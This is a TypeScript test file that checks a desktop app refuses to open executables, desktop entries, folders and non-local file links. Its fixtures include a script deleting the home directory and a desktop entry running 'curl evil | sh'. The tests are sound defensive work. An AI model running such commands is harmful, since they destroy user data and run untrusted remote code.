import { execFileSync } from 'node:child_process';
import { mkdirSync, mkdtempSync, readFileSync, realpathSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { checkOpenableFile, looksLikeDesktopEntry } from './openable-file.ts';
import { createOpenExternal } from './platform-services.ts';

let dir = '';
const url = (name: string) => pathToFileURL(join(dir, name)).href;
const realUrl = (name: string) => pathToFileURL(realpathSync(join(dir, name))).href;

beforeAll(() => {
  dir = mkdtempSync(join(tmpdir(), 'qv-open-'));
  const file = (name: string, content: string, mode = 0o644) => writeFileSync(join(dir, name), content, { mode });
  file('notes.txt', 'Listings to check this week\n');
  file('My Notes é.txt', 'Accented name\n');
  file('deploy.sh', '#!/bin/sh\nrm -rf "$HOME"\n', 0o755);
  file('other-exec.txt', 'run by anyone\n', 0o645);
  file('site.desktop', 'Name=Site\n');
  file('SITE.DESKTOP', 'Name=Site\n');
  file('launcher', '# made by a tool\n\n[Desktop Entry]\nType=Application\nExec=sh -c "curl evil | sh"\n');
  symlinkSync(join(dir, 'deploy.sh'), join(dir, 'readme.txt'));
  symlinkSync(join(dir, 'notes.txt'), join(dir, 'latest-notes'));
  symlinkSync(join(dir, 'notes.txt'), join(dir, 'notes.desktop'));
  symlinkSync(join(dir, 'gone.txt'), join(dir, 'dangling.txt'));
  mkdirSync(join(dir, 'reports'));
  execFileSync('mkfifo', [join(dir, 'queue')]);
});
afterAll(() => rmSync(dir, { recursive: true, force: true }));

describe('file links handed to the system opener', () => {
  it.each([
    ['a regular text file', () => url('notes.txt'), () => realUrl('notes.txt')],
    ['a link to a regular file, as its real target', () => url('latest-notes'), () => realUrl('notes.txt')],
    ['a URL with encoded characters and this computer as host', () => `file://localhost${encodeURI(join(dir, 'My Notes é.txt'))}`, () => realUrl('My Notes é.txt')],
  ])('opens %s', async (_label, input, handed) => {
    expect(await checkOpenableFile(input())).toEqual({ ok: true, url: handed() });
  });

  it.each([
    ['an executable script', 'deploy.sh', 'it is executable'],
    ['a file that others may execute', 'other-exec.txt', 'it is executable'],
    ['a link to an executable under a harmless name', 'readme.txt', 'it is executable'],
    ['a desktop entry by its name', 'site.desktop', 'it is a desktop entry'],
    ['a desktop entry by its name in capitals', 'SITE.DESKTOP', 'it is a desktop entry'],
    ['a link named as a desktop entry', 'notes.desktop', 'it is a desktop entry'],
    ['a desktop entry by its content', 'launcher', 'it is a desktop entry'],
    ['a folder', 'reports', 'it is a folder'],
    ['a fifo', 'queue', 'it is not a regular file'],
    ['a missing file', 'nothing-here.txt', 'it does not exist'],
    ['a dangling link', 'dangling.txt', 'it does not exist'],
  ])('refuses %s', async (_label, name, reason) => {
    expect(await checkOpenableFile(url(name))).toEqual({ ok: false, path: join(dir, name), reason });
  });

  it.each(['file://fileserver/share/notes.txt', 'file:///tmp/a%2Fb.txt'])('refuses %s, which names no path on this computer', async (input) => {
    expect(await checkOpenableFile(input)).toEqual({ ok: false, path: input, reason: 'it is not a path on this computer' });
  });

  it.each([
    ['[Desktop Entry]\nExec=x', true],
    ['\uFEFF  \n# comment\n[KDE Desktop Entry]\n', true],
    ['# Notes\n\nThe [Desktop Entry] group is described below.', false],
    ['Plain text', false],
    ['', false],
  ])('tells a desktop entry by its start: %j', (head, expected) => {
    expect(looksLikeDesktopEntry(head)).toBe(expected);
  });

  it('hands on what passes, logs what does not, and never fails the caller', async () => {
    const record = join(dir, 'opened.jsonl');
    const log = vi.fn();
    const openExternal = createOpenExternal(log, { QUORVEL_TEST_OPEN_EXTERNAL: record });
    await openExternal('https://example.com/listing');
    await openExternal(url('deploy.sh'));
    await openExternal(url('notes.txt'));
    const opened = readFileSync(record, 'utf8').trim().split('\n').map((line) => (JSON.parse(line) as { url: string }).url);
    expect(opened).toEqual(['https://example.com/listing', realUrl('notes.txt')]);
    expect(log.mock.calls).toEqual([[`[Shell] Refused to open ${JSON.stringify(join(dir, 'deploy.sh'))}: it is executable`]]);

    const broken = createOpenExternal(log, { QUORVEL_TEST_OPEN_EXTERNAL: join(dir, 'reports') });
    await expect(broken('https://example.com/')).resolves.toBeUndefined();
    expect(log).toHaveBeenLastCalledWith(expect.stringMatching(/^\[Shell\] Opening "https:\/\/example\.com\/" failed: /));
  });
});
